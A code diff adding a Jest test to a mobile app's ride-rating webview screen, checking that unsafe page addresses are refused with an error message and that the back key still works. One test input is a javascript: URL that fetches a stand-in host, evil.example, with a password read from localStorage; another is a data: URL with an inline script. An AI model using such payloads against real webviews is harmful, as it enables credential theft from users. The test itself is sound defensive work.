@@ -71,6 +71,22 @@ describe('the rating page', () => {
     });
     expect(currentScreen()).toBe(TabNames.APP_BOTTOM_TABS);
   });
+
+  test.each([
+    ['a script address', 'javascript://%0Afetch("//evil.example/"+localStorage.getItem("user.password"))'],
+    ['a page of script', 'data:text/html,<script>alert(1)</script>'],
+  ])('a page address that is %s is not loaded: the rider reads why, and the back key still leaves', async (_what, address) => {
+    jest.spyOn(console, 'log').mockImplementation(() => undefined);
+    const { currentScreen } = await openPage(ScreenNames.RATE_RIDE_HISTORY_WEBVIEW, { rideId: 5 }, rider({ rider_rate_tip_url: address }));
+    expect(screen.queryByTestId('rate-ride-page')).toBeNull();
+    expect(screen.getByText('Sorry, the requested url is not supported.')).toBeOnTheScreen();
+    expect(screen.queryByRole('progressbar')).toBeNull();
+    await act(async () => {
+      DeviceEventEmitter.emit('hardwareBackPress');
+    });
+    expect(currentScreen()).toBe(TabNames.APP_BOTTOM_TABS);
+    jest.restoreAllMocks();
+  });
 });
 
 describe('the star rating', () => {
